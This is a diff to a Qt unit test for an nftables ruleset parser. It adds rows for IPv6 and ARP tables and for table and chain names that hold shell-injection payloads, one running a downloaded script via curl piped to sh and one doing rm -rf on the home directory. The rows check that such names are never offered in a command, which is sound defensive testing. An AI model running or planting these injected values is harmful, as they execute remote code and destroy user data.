@@ -218,6 +218,20 @@ private Q_SLOTS:
                u"s { type ipv4_addr; }\n chain c { type filter hook input priority 10; policy drop; }\n}\n"_s
             << u"inet b c"_s;
         QTest::newRow("unbalanced") << u"table inet filter { chain input { policy drop;"_s << QString();
+        // Names that a shell would expand are never offered in a command: the drop is still told.
+        QTest::newRow("table name with a command substitution")
+            << u"table inet \"$(curl x|sh)\" { chain input { type filter hook input priority 0; policy drop; "
+               u"} }"_s
+            << u"?"_s;
+        QTest::newRow("chain name with a quote")
+            << u"table inet filter { chain \"in';rm -rf ~;'\" { type filter hook input priority 0; policy "
+               u"drop; } }"_s
+            << u"?"_s;
+        // Phones come over IPv4: a table of IPv6 or ARP alone does not turn them away.
+        QTest::newRow("ip6 table drops")
+            << u"table ip6 f { chain i { type filter hook input priority 0; policy drop; } }"_s << QString();
+        QTest::newRow("arp table drops")
+            << u"table arp f { chain i { type filter hook input priority 0; policy drop; } }"_s << QString();
     }
     void readsNftablesRuleset()
     {
@@ -225,7 +239,8 @@ private Q_SLOTS:
         QFETCH(QString, where);
         const NftablesRuleset parsed = NftablesRuleset::parse(ruleset);
         QCOMPARE(parsed.blocksInput(), !where.isEmpty());
-        QCOMPARE(QStringList({parsed.family(), parsed.table(), parsed.chain()}).join(u' ').trimmed(), where);
+        QCOMPARE(QStringList({parsed.family(), parsed.table(), parsed.chain()}).join(u' ').trimmed(),
+                 where == u"?"_s ? QString() : where);
     }
 
     void opensPortsNowAndForGood_data()
